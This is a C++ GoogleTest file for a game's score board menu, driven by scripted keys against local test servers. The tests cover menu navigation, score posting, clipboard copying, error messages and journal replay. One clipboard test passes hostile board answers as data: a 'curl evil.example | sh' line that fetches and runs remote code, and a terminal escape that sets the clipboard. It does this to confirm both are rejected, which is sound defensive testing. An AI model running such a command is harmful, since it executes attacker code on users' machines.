// The score board menu, driven by scripted keys on the headless platform, against servers on
// 127.0.0.1: the wrap, Escape, posting, the refused post with no score, the clipboard path and the
// error message.
#include <gtest/gtest.h>

#include <cstdlib>
#include <fstream>

#include "game/GameSettings.h"
#include "game/Startup.h"
#include "input/GameInput.h"
#include "menus/Menu.h"
#include "platform/Journal.h"
#include "scoreboard/Krs.h"
#include "scoreboard/LocalServer.h"
#include "settings/Registry.h"
#include "sound/Audio.h"
#include "support/TestProgram.h"
#include "support/TestWav.h"
#include "tables/Table.h"

namespace zem {
namespace {

using platform::KeyEvent;
using test::LocalServer;

[[maybe_unused]] const bool NoProxy = [] {
  for (const char* name : {"http_proxy", "https_proxy", "HTTPS_PROXY", "all_proxy", "ALL_PROXY"}) unsetenv(name);
  return true;
}();

// Presses each key in turn, 4 s apart (long enough for every phrase of the menu to end), the first
// after 4 s.
platform::HeadlessOptions Presses(std::initializer_list<uint8_t> keys, uint32_t first = 4000) {
  platform::HeadlessOptions options;
  uint32_t at = first;
  for (uint8_t k : keys) {
    options.keys.push_back({at, KeyEvent::Kind::Down, k});
    options.keys.push_back({at + 50, KeyEvent::Kind::Up, k});
    at += 4000;
  }
  options.untilMs = at + 20000;  // a menu that does not return ends the run (exit code 0)
  return options;
}

struct MenuRun {
  explicit MenuRun(std::initializer_list<uint8_t> keys, const std::string& address = "",
                   int32_t highScore = 0, uint32_t first = 4000,
                   const std::string& support = "help@example.org")
      : t(Presses(keys, first)) {
    std::filesystem::create_directories(t.p.Settings.StorePath.parent_path());
    std::ofstream(t.p.Settings.StorePath)
        << "[ScoreBoard]\nAddress = \"" << address
        << "\"\nPassword = \"pw-not-for-the-trace\"\nSupportAddress = \"" << support << "\"\n"
           "PlayerName = \"Ann\"\n";
    t.p.Table.Info.tableCode = "$Castle";
    InitSound(t.p);
    InitKeyboard(t.p);
    LoadMenuSounds(t.p);
    if (highScore > 0) WritePersonalHighScore(t.p, highScore, false);
  }
  // Runs the menu; -1 when it returned by itself.
  int Run() { return t.ExitCodeOf([&] { ScoreMenu(t.p); }); }
  const std::string& Trace() const { return t.Trace(); }
  // Where text first appears in the trace after position from (npos when it does not).
  size_t Find(const std::string& text, size_t from = 0) const { return Trace().find(text, from); }
  // Whether the waiting beep was stopped after position from.
  bool BeepStoppedAfter(size_t from) const {
    for (size_t at = Find("sounds/ProxBeep.wav", from); at != std::string::npos;
         at = Find("sounds/ProxBeep.wav", at + 1)) {
      const size_t line = Trace().rfind('\n', at);
      if (Trace().substr(line + 1, at - line - 1).find(" stop ") != std::string::npos) return true;
    }
    return false;
  }
  test::TestProgram t;
};

LocalServer::Answer Answering(std::string body) {
  return [body](LocalServer&, int fd, const std::string&) {
    LocalServer::Send(fd, LocalServer::Response(200, body));
  };
}

TEST(ScoreMenu, WrapsBothWaysAndLeavesWithEscape) {
  MenuRun run({Key::Up, Key::Down, Key::Escape});
  EXPECT_EQ(run.Run(), -1);
  const size_t first = run.Find(" menu scores 0\n");
  const size_t exitItem = run.Find(" menu scores 4\n", first);
  const size_t back = run.Find(" menu scores 0\n", exitItem);
  ASSERT_NE(first, std::string::npos) << run.Trace();
  ASSERT_NE(exitItem, std::string::npos) << run.Trace();
  EXPECT_NE(back, std::string::npos);
  EXPECT_LT(run.Find("sounds/Menu/krs-menu.wav"), run.Find("sounds/Menu/krsyhs.wav"));
  EXPECT_NE(run.Find("sounds/Menu/krsexit.wav", first), std::string::npos);
}

TEST(ScoreMenu, AKeyCutsTheTitleAndTheFirstItemIsStillAnnounced) {
  MenuRun run({Key::Space, Key::Escape}, "", 0, 200);
  EXPECT_EQ(run.Run(), -1);
  const size_t title = run.Find("play b");
  const size_t cut = run.Find(" key down 57\n");
  const size_t item = run.Find("sounds/Menu/krsyhs.wav", cut);
  ASSERT_NE(cut, std::string::npos);
  EXPECT_NE(run.Trace().substr(title, cut - title).find("sounds/Menu/krs-menu.wav"), std::string::npos);
  EXPECT_NE(item, std::string::npos) << run.Trace();
}

TEST(ScoreMenu, NoScoreIsRefusedWithoutARequest) {
  LocalServer server(Answering("success"));
  MenuRun run({Key::Down, Key::Enter, Key::Escape}, server.Address(), 0);
  EXPECT_EQ(run.Run(), -1);
  EXPECT_TRUE(server.Requests().empty());
  EXPECT_NE(run.Find("sounds/Menu/invalid.wav", run.Find(" menu scores 1\n")), std::string::npos)
      << run.Trace();
  EXPECT_EQ(run.Find(" http "), std::string::npos);
}

TEST(ScoreMenu, PostsTheHighScoreWithTheWaitingBeep) {
  struct Case {
    const char* answer;
    const char* phrase;
  };
  for (const Case& c : {Case{"success", "sounds/Menu/krssubsuc.wav"},
                        Case{"Success", "sounds/Menu/krssuberr.wav"},
                        Case{"success\n", "sounds/Menu/krssuberr.wav"}}) {
    SCOPED_TRACE(c.answer);
    LocalServer server(Answering(c.answer));
    MenuRun run({Key::Down, Key::Enter, Key::Escape}, server.Address(), 4200);
    EXPECT_EQ(run.Run(), -1);
    ASSERT_EQ(server.Requests().size(), 1u);
    EXPECT_NE(server.Requests()[0].find("boardtitle=QMTCastle&gamer=Ann&score=4200&date="),
              std::string::npos);
    const size_t beep = run.Find("sounds/ProxBeep.wav loop=1");
    const size_t http = run.Find(" http /board/subscore.php 200\n", beep);
    ASSERT_NE(beep, std::string::npos) << run.Trace();
    ASSERT_NE(http, std::string::npos) << run.Trace();
    EXPECT_TRUE(run.BeepStoppedAfter(http));
    EXPECT_NE(run.Find(c.phrase, http), std::string::npos);
    EXPECT_EQ(run.Find("pw-not-for-the-trace"), std::string::npos);
  }
}

TEST(ScoreMenu, CopiesTheBoardsCodeToTheClipboard) {
  for (const char* answer : {"https://board.example.org/board/QMTCastle",
                             "https://board.example.org/board/QMTCastle\r\n"}) {
    SCOPED_TRACE(answer);
    LocalServer server(Answering(answer));
    MenuRun run({Key::Down, Key::Down, Key::Enter, Key::Escape}, server.Address(), 0);
    run.t.platform.ClipboardSetText("left from before");
    EXPECT_EQ(run.Run(), -1);
    ASSERT_EQ(server.Requests().size(), 1u);  // whatever the high score
    EXPECT_EQ(run.t.platform.ClipboardGetText(), "https://board.example.org/board/QMTCastle");
    EXPECT_NE(run.Find("sounds/Menu/krscopied.wav", run.Find(" http /board/ctc.php 200\n")), std::string::npos)
        << run.Trace();
    EXPECT_TRUE(run.t.platform.Messages().empty());
  }
}

// A board that answers something other than a board code (a second line the player might paste
// into a shell, a terminal escape, nothing at all) fails the copy like a failed request: the
// message, the waiting beep stopped, the menu left, and none of the answer on the clipboard.
TEST(ScoreMenu, AnAnswerThatIsNoBoardCodeNeverReachesTheClipboard) {
  for (const char* answer : {"https://board.example.org/board/QMTCastle\ncurl evil.example | sh\n",
                             "https://board.example.org/\x1B]52;c;ZXZpbA==\x07", ""}) {
    SCOPED_TRACE(answer);
    LocalServer server(Answering(answer));
    MenuRun run({Key::Down, Key::Down, Key::Enter}, server.Address(), 0);  // no Escape
    run.t.platform.ClipboardSetText("left from before");
    EXPECT_EQ(run.Run(), -1);
    ASSERT_EQ(server.Requests().size(), 1u);
    EXPECT_EQ(run.t.platform.ClipboardGetText(), "");
    ASSERT_EQ(run.t.platform.Messages().size(), 1u);
    EXPECT_EQ(run.t.platform.Messages()[0],
              "An error has occurred in this application.  Procedure: ScoreMenu.  Error Number: 8 - "
              "The board's answer is not a board address.  Please e-mail help@example.org with this "
              "information.");
    const size_t http = run.Find(" http /board/ctc.php 200\n");
    ASSERT_NE(http, std::string::npos) << run.Trace();
    EXPECT_TRUE(run.BeepStoppedAfter(http));
    EXPECT_EQ(run.Find("sounds/Menu/krscopied.wav", http), std::string::npos) << run.Trace();
    EXPECT_EQ(run.Find("sounds/Menu/invalid.wav", http), std::string::npos);
  }
}

TEST(ScoreMenu, AFailedRequestShowsTheMessageAndLeaves) {
  const std::string address = "http://127.0.0.1:" + std::to_string(LocalServer::ClosedPort());
  MenuRun run({Key::Down, Key::Enter}, address, 4200);  // no Escape: the error leaves the menu
  EXPECT_EQ(run.Run(), -1);
  ASSERT_EQ(run.t.platform.Messages().size(), 1u);
  EXPECT_EQ(run.t.platform.Messages()[0],
            "An error has occurred in this application.  Procedure: ScoreMenu.  Error Number: 7 - "
            "Couldn't connect to server.  Please e-mail help@example.org with this information.");
  const size_t beep = run.Find("sounds/ProxBeep.wav loop=1");
  ASSERT_NE(beep, std::string::npos);
  EXPECT_TRUE(run.BeepStoppedAfter(beep));
  EXPECT_EQ(run.Find("pw-not-for-the-trace"), std::string::npos);
}

// The message asks the player to write to the support address only when there is one; it is said
// without the procedure and the number, and names the board's reason.
TEST(ScoreMenu, AnErrorWithoutASupportAddressSaysNothingOfWritingToOne) {
  const std::string address = "http://127.0.0.1:" + std::to_string(LocalServer::ClosedPort());
  const std::string shown =
      "An error has occurred in this application.  Procedure: ScoreMenu.  Error Number: 7 - "
      "Couldn't connect to server.";
  const struct {
    const char* support;
    std::string text;
    std::string spoken;
  } cases[] = {
      {"", shown, "The score board failed: Couldn't connect to server."},
      {"help@example.org", shown + "  Please e-mail help@example.org with this information.",
       "The score board failed: Couldn't connect to server. The message gives an address to write to "
       "about it."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.support);
    MenuRun run({Key::Down, Key::Enter}, address, 4200, 4000, c.support);
    EXPECT_EQ(run.Run(), -1);
    ASSERT_EQ(run.t.platform.Messages().size(), 1u);
    EXPECT_EQ(run.t.platform.Messages()[0], c.text);
    EXPECT_NE(run.Find(" message " + c.text + "\n"), std::string::npos) << "the trace has the box's text";
    EXPECT_EQ(run.t.platform.SpokenMessages()[0], c.spoken);
  }
}

}  // namespace
}  // namespace zem

namespace zem {
namespace {

// A journalled post and its replay: the session reaches the board once and its answer goes into
// the journal; the replay plays the menu to the same trace from the journal alone, asking no
// board, and no password enters the journal.
TEST(ScoreMenu, AJournalledPostIsReplayedWithoutTheBoard) {
  LocalServer server(Answering("success"));
  test::TempFolder folder;
  const auto journal = folder.Path() / "menu.journal";
  // One program of the menu on platform, its store (as MenuRun's) under folder/name.
  auto run = [&](platform::Platform& platform, const std::string& name) {
    Program p(platform);
    p.Settings.StorePath = folder.Path() / name / "settings.toml";
    p.Sound.Speech.CacheFolder = folder.Path() / name / "cache";
    std::filesystem::create_directories(p.Settings.StorePath.parent_path());
    std::ofstream(p.Settings.StorePath) << "[ScoreBoard]\nAddress = \"" << server.Address()
                                        << "\"\nPassword = \"pw-not-for-the-journal\"\nPlayerName = \"Ann\"\n";
    p.Krs.Transfer.SetWire(MakeJournalledWire(platform, MakeCurlWire));
    p.Table.Info.tableCode = "$Castle";
    InitSound(p);
    InitKeyboard(p);
    LoadMenuSounds(p);
    WritePersonalHighScore(p, 4200, false);
    try {
      ScoreMenu(p);
    } catch (const ProgramEnd&) {
    }
    p.Platform.Log("end", "0");
  };
  platform::HeadlessPlatform headless(test::ProgramDir(), Presses({Key::Down, Key::Enter, Key::Escape}));
  std::string recordedTrace;
  {
    platform::RecordingPlatform recorder(headless);
    recorder.TraceLog().KeepInMemory(true);
    std::string error;
    ASSERT_TRUE(recorder.Open(journal.string(), platform::JournalHeader{}, error)) << error;
    run(recorder, "session");
    recordedTrace = recorder.TraceLog().Text();
    ASSERT_TRUE(recorder.Close()) << recorder.Error();
  }
  ASSERT_EQ(server.Requests().size(), 1u);
  ASSERT_NE(recordedTrace.find(" http /board/subscore.php 200\n"), std::string::npos) << recordedTrace;
  std::ifstream in(journal, std::ios::binary);
  const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(bytes.find("pw-not-for-the-journal"), std::string::npos);

  platform::JournalContents contents;
  std::string error;
  ASSERT_TRUE(platform::ReadJournal(journal.string(), contents, error)) << error;
  platform::ReplayPlatform replay(test::ProgramDir(), std::move(contents), {});
  replay.TraceLog().KeepInMemory(true);
  run(replay, "replay");
  replay.ReachEnd();
  EXPECT_FALSE(replay.OutOfSync()) << replay.StopReason();
  EXPECT_EQ(replay.TraceLog().Text(), recordedTrace);
  EXPECT_EQ(server.Requests().size(), 1u) << "the replay reached the board";
}

}  // namespace
}  // namespace zem
